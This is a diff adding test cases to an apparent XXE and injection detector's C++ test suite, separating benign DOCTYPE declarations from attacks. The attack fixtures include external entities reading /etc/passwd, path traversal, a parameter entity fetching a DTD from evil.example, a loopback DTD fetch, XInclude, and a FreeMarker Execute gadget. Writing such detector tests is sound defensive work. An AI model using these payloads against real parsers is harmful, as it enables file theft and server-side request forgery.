@@ -151,6 +151,39 @@ INSTANTIATE_TEST_SUITE_P(
         PhaseCase{"w3c_public_id_other_system", javaPhase8XML,
                   "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" \"http://evil.example/x.dtd\">",
                   {"xxe_entity"}},
+        // Published DTDs: a public identifier alone, a name or a file beside the document, the
+        // owner's own copy, a subset of the document's own entities. Another source, or an
+        // external entity in the subset, is still the attack.
+        PhaseCase{"public_id_alone", javaPhase8XML, "<!DOCTYPE html PUBLIC \"-//W3C//DTD HTML 4.01//EN\">", {}},
+        PhaseCase{"system_urn", javaPhase8XML,
+                  "<?xml version=\"1.0\"?>\n<!DOCTYPE fontconfig SYSTEM \"urn:fontconfig:fonts.dtd\">\n<fontconfig/>", {}},
+        PhaseCase{"dtd_beside_document", javaPhase8XML,
+                  "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" \"xhtml1-strict.dtd\">", {}},
+        PhaseCase{"owner_site", javaPhase8XML,
+                  "<!DOCTYPE busconfig PUBLIC \"-//freedesktop//DTD D-BUS Bus Configuration 1.0//EN\"\n"
+                  " \"http://www.freedesktop.org/standards/dbus/1.0/busconfig.dtd\"><busconfig/>",
+                  {}},
+        PhaseCase{"owner_site_own_entities", javaPhase8XML,
+                  "<!DOCTYPE refentry PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
+                  "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\" [\n <!ENTITY dhpackage \"systemd-tool\">\n"
+                  " <!ENTITY dhsection \"1\">\n]><refentry/>",
+                  {}},
+        PhaseCase{"owner_site_external_entity", javaPhase8XML,
+                  "<!DOCTYPE refentry PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
+                  "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\" [ <!ENTITY x SYSTEM \"file:///etc/passwd\"> ]>",
+                  {"xxe_entity"}},
+        PhaseCase{"owner_site_parameter_entity", javaPhase8XML,
+                  "<!DOCTYPE r PUBLIC \"-//W3C//DTD XHTML 1.0//EN\" \"http://www.w3.org/x.dtd\" "
+                  "[<!ENTITY % p SYSTEM \"http://evil.example/e.dtd\"> %p;]>",
+                  {"xxe_entity", "xxe_entity_chain"}},
+        PhaseCase{"system_absolute_path", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"/etc/passwd\">", {"xxe_entity"}},
+        PhaseCase{"system_traversal", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"../../../etc/passwd\">", {"xxe_entity"}},
+        PhaseCase{"system_other_site", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"http://evil.example/x.dtd\"><foo/>",
+                  {"xxe_entity"}},
+        PhaseCase{"public_id_file_scheme", javaPhase8XML,
+                  "<!DOCTYPE foo PUBLIC \"-//X//DTD Y//EN\" \"file:///etc/passwd\">", {"xxe_entity"}},
+        PhaseCase{"public_id_address", javaPhase8XML,
+                  "<!DOCTYPE foo PUBLIC \"-//X//DTD Y//EN\" \"http://127.0.0.1:9/y.dtd\">", {"xxe_entity"}},
         PhaseCase{"xinclude", javaPhase8XML, "<xi:include href=\"file:///etc/passwd\"/>", {"xinclude"}},
         // templates
         PhaseCase{"freemarker", javaPhase9Templates, "<#assign ex=\"freemarker.template.utility.Execute\"?new()>",
